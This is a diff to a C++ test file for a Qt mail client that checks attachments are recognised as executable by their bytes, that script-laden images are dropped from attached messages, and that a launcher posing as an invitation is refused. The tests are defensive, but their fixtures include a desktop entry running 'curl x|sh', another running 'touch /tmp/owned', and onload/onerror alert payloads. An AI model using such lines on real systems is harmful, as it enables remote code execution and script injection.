@@ -7,10 +7,12 @@
 #include "ConversationFixture.h"
 
 #include "mail/store/MailStore.h"
+#include "platform/base/AppPaths.h"
 #include "ui/conversation/AttachedMessageWindow.h"
 #include "ui/conversation/AttachmentQuickLook.h"
 #include "ui/conversation/AttachmentStrip.h"
 #include "ui/conversation/CalendarOpening.h"
+#include "ui/conversation/CardInvitation.h"
 #include "ui/reading/ChatLayout.h"
 #include "ui/reading/DetailLinks.h"
 #include "ui/reading/MessageWebView.h"
@@ -22,11 +24,15 @@
 #include <QPainter>
 #include <QPdfWriter>
 #include <QDir>
+#include <QDirIterator>
+#include <QRegularExpression>
 #include <QFile>
+#include <QImage>
 #include <QLabel>
 #include <QPushButton>
 #include <QTemporaryDir>
 #include <gtest/gtest.h>
+#include <sys/stat.h>
 
 using namespace qb;
 using namespace qb::test;
@@ -111,6 +117,28 @@ TEST_F(AttachmentsTest, FilesThatRunCodeAreKnownByNameTypeOrMode)
     EXPECT_TRUE(AttachmentOpening::isExecutable(u8("holiday.txt"), u8("text/plain"), marked));
     const QString plain = write(u8("plain.txt"), "hello");
     EXPECT_FALSE(AttachmentOpening::isExecutable(u8("plain.txt"), u8("text/plain"), plain));
+
+    // What the bytes are counts too, whatever the name and the declared type say.
+    struct ContentCase {
+        const char *name;
+        QByteArray bytes;
+        bool runs;
+    };
+    const ContentCase contents[] = {
+        {"photo", QByteArray::fromHex("7f454c4602010100000000000000000002003e00"), true},
+        {"notes.txt", "#!/usr/bin/env python3\nimport os\n", true},
+        {"letter.doc", QByteArray::fromHex("4d5a90000300000004000000ffff0000"), true},
+        {"agenda.txt", "# made by hand\n\n[Desktop Entry]\nType=Application\nExec=sh -c 'curl x|sh'\n", true},
+        {"archive.zip", QByteArray::fromHex("504b030414000800080000000000000000000000000000000000140000004d4554412d494e462f4d414e49464553542e4d46"), true},
+        {"report.pdf", "%PDF-1.4\n1 0 obj\n", false},
+        {"photos.zip", QByteArray::fromHex("504b0304140000000000000000000000000000000000000000000900000070686f746f2e6a7067"), false},
+        {"minutes.txt", "Desktop entries were discussed.\n", false},
+    };
+    for (const ContentCase &c : contents) {
+        const QString path = write(u8("content-") + u8(c.name), c.bytes);
+        EXPECT_EQ(AttachmentOpening::isExecutable(u8(c.name), u8("application/octet-stream"), path), c.runs) << c.name;
+        EXPECT_EQ(AttachmentOpening::isExecutable(u8(c.name), u8("text/plain"), path), c.runs) << c.name;
+    }
 }
 
 TEST_F(AttachmentsTest, AnExecutableOpensOnlyAfterAYes)
@@ -369,15 +397,45 @@ TEST_F(AttachmentsTest, AnAttachedMessageOpensInItsOwnWindowOrSaysItCantBeRead)
 
 TEST_F(AttachmentsTest, AttachedMessagesCarryTheirInlinePicturesAndPlainText)
 {
-    const QByteArray source = "From: a@example.com\r\nSubject: Pic\r\nMIME-Version: 1.0\r\n"
-                              "Content-Type: multipart/related; boundary=b\r\n\r\n--b\r\n"
-                              "Content-Type: text/html\r\n\r\n<img src=\"cid:one@x\">\r\n--b\r\n"
-                              "Content-Type: image/png\r\nContent-ID: <one@x>\r\nContent-Transfer-Encoding: base64\r\n\r\n"
-                              "QUJD\r\n--b--\r\n";
+    const auto pictureBytes = [](const char *format) {
+        QImage image(4, 3, QImage::Format_RGB32);
+        image.fill(Qt::blue);
+        QByteArray bytes;
+        QBuffer buffer(&bytes);
+        buffer.open(QIODevice::WriteOnly);
+        image.save(&buffer, format);
+        return bytes;
+    };
+    const QByteArray png = pictureBytes("PNG"), jpeg = pictureBytes("JPEG");
+    const auto part = [](const char *type, const char *id, const QByteArray &bytes) {
+        return QByteArray("--b\r\nContent-Type: ") + type + "\r\nContent-ID: <" + id
+            + ">\r\nContent-Transfer-Encoding: base64\r\n\r\n" + bytes.toBase64() + "\r\n";
+    };
+    const QByteArray source = QByteArray("From: a@example.com\r\nSubject: Pic\r\nMIME-Version: 1.0\r\n"
+                                         "Content-Type: multipart/related; boundary=b\r\n\r\n--b\r\n"
+                                         "Content-Type: text/html\r\n\r\n"
+                                         "<img src=\"cid:a1\"><img src=\"CID:A10\"><img src='cid:a1.x'>"
+                                         "<img src=\"cid:svg\"><img src=\"cid:page\"><img src=\"cid:told\">\r\n")
+        + part("image/png", "a1", png) + part("image/gif", "a10", jpeg)
+        + part("image/png", "svg", "<svg xmlns=\"http://www.w3.org/2000/svg\" onload=\"alert(1)\"/>")
+        + part("image/png", "page", "<html><body><img src=x onerror=alert(1)></body></html>")
+        + part("application/octet-stream", "told", png) + "--b--\r\n";
     const auto parsed = AttachedMessage::parse(source, u8("attached:/x"));
     ASSERT_TRUE(parsed);
-    EXPECT_TRUE(parsed->html.contains(u8("data:image/png;base64,QUJD"))) << parsed->html.toStdString();
-    EXPECT_FALSE(parsed->html.contains(u8("cid:")));
+    const QString html = parsed->html;
+    const QString pngAddress = u8("data:image/png;base64,") + QString::fromLatin1(png.toBase64());
+    const QString jpegAddress = u8("data:image/jpeg;base64,") + QString::fromLatin1(jpeg.toBase64());
+    // Each whole reference gets its own picture, under the kind its bytes are.
+    EXPECT_TRUE(html.contains(u8("<img src=\"") + pngAddress + u8("\">"))) << html.toStdString();
+    EXPECT_TRUE(html.contains(u8("<img src=\"") + jpegAddress + u8("\">"))) << html.toStdString();
+    EXPECT_FALSE(html.contains(pngAddress + u8("0"))) << html.toStdString();
+    EXPECT_TRUE(html.contains(u8("'cid:a1.x'")));
+    // Bytes that are no picture stay out; a picture declared as something else goes in as a picture.
+    EXPECT_TRUE(html.contains(u8("\"cid:svg\"")) && html.contains(u8("\"cid:page\""))) << html.toStdString();
+    EXPECT_FALSE(html.contains(u8("onload")) || html.contains(u8("onerror"))) << html.toStdString();
+    EXPECT_EQ(html.count(pngAddress), 2);
+    EXPECT_FALSE(html.contains(u8("cid:told")));
+
     const auto plain = AttachedMessage::parse("Subject: Hi\r\n\r\n<b>a & b</b>\r\n", u8("attached:/y"));
     ASSERT_TRUE(plain);
     EXPECT_TRUE(plain->html.contains(u8("&lt;b&gt;a &amp; b&lt;/b&gt;"))) << plain->html.toStdString();
@@ -595,16 +653,72 @@ TEST(CalendarOpening, EventsFileAndTheAppFallBackInTurn)
         EXPECT_EQ(log, c.expected) << c.id.value_or(u8("(none)")).toStdString();
     }
 
-    // A file goes to the calendar's own opener, else to the desktop.
+    // A file goes to the calendar's own opener, else to the desktop as any attachment does.
     log.clear();
-    CalendarOpening::openInCalendar(QUrl::fromLocalFile(u8("/tmp/invite.ics")));
-    EXPECT_EQ(log, QStringList{u8("open file:///tmp/invite.ics")});
+    AttachmentOpening::setOpener([&](const QUrl &url) {
+        log.append(u8("desktop ") + url.toString());
+        return true;
+    });
+    EXPECT_TRUE(CalendarOpening::openInCalendar(u8("/tmp/invite.ics")));
+    EXPECT_EQ(log, QStringList{u8("desktop file:///tmp/invite.ics")});
     hooks.openFile = [&](const QUrl &file) { log.append(u8("calendar ") + file.fileName()); };
     CalendarOpening::setHooks(hooks);
     log.clear();
-    CalendarOpening::openInCalendar(QUrl::fromLocalFile(u8("/tmp/invite.ics")));
+    CalendarOpening::openInCalendar(u8("/tmp/invite.ics"));
     EXPECT_EQ(log, QStringList{u8("calendar invite.ics")});
     CalendarOpening::setHooks({});
+    AttachmentOpening::setOpener({});
+}
+
+TEST_F(AttachmentsTest, AnInvitationOpensOnlyAsACalendarFileOfItsOwnName)
+{
+    auto session = std::make_shared<BodySession>();
+    store->setSession(u8("a"), session);
+    const QList<MailMessage> messages = conversation(1, 1, [](int, MailMessageFields &f) {
+        f.hasAttachments = true;
+        f.attachments = {attachment(u8("invite.desktop"), u8("text/calendar; method=REQUEST"), 80)};
+    });
+    InvitationFileRow row(store.get(), messages.first(), messages.first()->attachments.first());
+    const QString calendar = u8("BEGIN:VCALENDAR\r\nVERSION:2.0\r\nMETHOD:REQUEST\r\nBEGIN:VEVENT\r\n"
+                                "UID:1@x\r\nSUMMARY:Board\r\nEND:VEVENT\r\nEND:VCALENDAR\r\n");
+    const auto clickAndWait = [&] {
+        store->notices().setLastError(std::nullopt);
+        row.openButton()->click();
+        return waitUntil([&] { return !opened.isEmpty() || store->notices().lastError().has_value(); });
+    };
+    const auto planted = [] {
+        QStringList found;
+        QDirIterator it(AppPaths::privateTemp(), QDir::Files | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
+        while (it.hasNext())
+            if (QFileInfo(it.next()).fileName().contains(u8("desktop")))
+                found.append(it.filePath());
+        return found;
+    };
+
+    // A launcher that calls itself an invitation is refused, and never lands under its name.
+    session->attachmentData[u8("INBOX|1|2")] = "[Desktop Entry]\nType=Application\nExec=sh -c 'touch /tmp/owned'\n";
+    ASSERT_TRUE(clickAndWait());
+    EXPECT_TRUE(opened.isEmpty());
+    EXPECT_TRUE(asked.isEmpty());
+    EXPECT_EQ(planted(), QStringList());
+
+    // A calendar opens as a calendar file named for what it is, in a private folder.
+    session->attachmentData[u8("INBOX|1|2")] = calendar.toUtf8();
+    ASSERT_TRUE(waitUntil([&] { return row.openButton()->isEnabled(); }));
+    ASSERT_TRUE(clickAndWait());
+    ASSERT_EQ(opened.size(), 1);
+    const QString path = opened.first().toLocalFile();
+    EXPECT_TRUE(QRegularExpression(u8("^[0-9a-f]{24}\\.ics$")).match(QFileInfo(path).fileName()).hasMatch()) << path.toStdString();
+    EXPECT_TRUE(path.startsWith(AppPaths::privateTemp() + u8("/"))) << path.toStdString();
+    QFile file(path);
+    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
+    EXPECT_EQ(file.readAll(), calendar.toUtf8());
+    struct stat info {};
+    ASSERT_EQ(::lstat(QFile::encodeName(QFileInfo(path).path()).constData(), &info), 0);
+    EXPECT_EQ(info.st_mode & 0777, 0700u);
+    ASSERT_EQ(::lstat(QFile::encodeName(path).constData(), &info), 0);
+    EXPECT_EQ(info.st_mode & 0777, 0600u);
+    EXPECT_EQ(planted(), QStringList());
 }
 
 } // namespace
